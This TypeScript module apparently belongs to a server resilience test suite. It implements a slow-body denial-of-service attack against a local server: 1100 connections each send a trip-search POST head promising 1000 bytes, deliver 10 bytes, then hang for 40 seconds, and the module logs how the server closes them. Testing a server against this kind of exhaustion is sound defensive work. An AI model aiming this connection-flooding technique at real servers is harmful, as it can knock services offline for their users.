/**
 * More connections than the server has file descriptors, each holding a trip
 * search whose body never arrives: the head promises 1000 bytes, 10 come.
 * Recorded per connection is whether and when the server closed it.
 */
import net from "node:net";
import { countInto, delay, formatMs, percentile, tally } from "./http.ts";
import type { Attack } from "./run.ts";

export const connectionCount = 1100;
export const serverOpenFileLimit = 1024;
const holdMs = 40_000;
const batch = { size: 100, gapMs: 20 };
// A close this soon after the connect is the server turning the connection away, not a time-out.
const atOnceMs = 1000;

interface Held {
  openedAt: number;
  connectedAt: number | null;
  closedAt: number | null;
  error: string | null;
  /** The status line of whatever the server answered. */
  answer: string | null;
}

function hold(port: number): { held: Held; socket: net.Socket } {
  const held: Held = {
    openedAt: performance.now(),
    connectedAt: null,
    closedAt: null,
    error: null,
    answer: null,
  };
  const socket = net.connect({ host: "127.0.0.1", port });
  socket.on("connect", () => {
    held.connectedAt = performance.now();
    socket.write(
      "POST /api/hafas/v3/tripSearch HTTP/1.1\r\n" +
        `Host: 127.0.0.1:${port}\r\n` +
        "Content-Type: application/json\r\n" +
        "Content-Length: 1000\r\n\r\n" +
        '{"economic',
    );
  });
  socket.on("data", (chunk: Buffer) => {
    held.answer ??= chunk.toString("latin1").split("\r\n")[0] ?? "";
  });
  socket.on("error", (error: NodeJS.ErrnoException) => {
    held.error ??= error.code ?? error.message;
  });
  socket.on("close", () => {
    held.closedAt = performance.now();
  });
  return { held, socket };
}

export const halfSentBodies: Attack = {
  name: "2 half-sent bodies",
  openFileLimit: serverOpenFileLimit,
  async run(server) {
    const start = performance.now();
    const connections: { held: Held; socket: net.Socket }[] = [];
    // In batches, so that the listen backlog, not a burst of dropped handshakes, sets the pace.
    while (connections.length < connectionCount) {
      for (let index = 0; index < batch.size && connections.length < connectionCount; index += 1) {
        connections.push(hold(server.port));
      }
      await delay(batch.gapMs);
    }
    await delay(Math.max(0, holdMs - (performance.now() - start)));
    const held = connections.map((connection) => ({ ...connection.held }));
    for (const connection of connections) connection.socket.destroy();
    return { counts: halfSentCounts(held), did: halfSentLine(held) };
  },
};

function halfSentCounts(held: readonly Held[]): string {
  const neverConnected = new Map<string, number>();
  const atOnce = new Map<string, number>();
  const later: number[] = [];
  const laterAnswers = new Map<string, number>();
  let open = 0;
  for (const connection of held) {
    if (connection.connectedAt === null) {
      countInto(neverConnected, connection.error ?? "still connecting");
    } else if (connection.closedAt === null) {
      open += 1;
    } else if (connection.closedAt - connection.connectedAt < atOnceMs) {
      countInto(atOnce, connection.answer ?? connection.error ?? "closed without an answer");
    } else {
      later.push(connection.closedAt - connection.connectedAt);
      countInto(laterAnswers, connection.answer ?? connection.error ?? "closed without an answer");
    }
  }
  const count = (counts: ReadonlyMap<string, number>) => [...counts.values()].reduce((a, b) => a + b, 0);
  const parts = [
    `${open} still open after ${holdMs / 1000} s`,
    `${count(atOnce)} closed at once (${tally(atOnce)})`,
    later.length === 0
      ? "0 closed later"
      : `${later.length} closed later, after ${formatMs(Math.min(...later))}–${formatMs(Math.max(...later))}` +
        ` (median ${formatMs(percentile(later, 0.5))}; ${tally(laterAnswers)})`,
  ];
  if (neverConnected.size > 0)
    parts.push(`${count(neverConnected)} never connected (${tally(neverConnected)})`);
  return parts.join("; ");
}

function halfSentLine(held: readonly Held[]): string {
  const connected = held.filter((connection) => connection.connectedAt !== null).length;
  return (
    `${held.length} connections from 127.0.0.1 to a server limited to ${serverOpenFileLimit} open files ` +
    `(prlimit), ${connected} of them connected; each sent a trip search head with Content-Length 1000 ` +
    `and 10 bytes of body, then nothing, for ${holdMs / 1000} s.`
  );
}
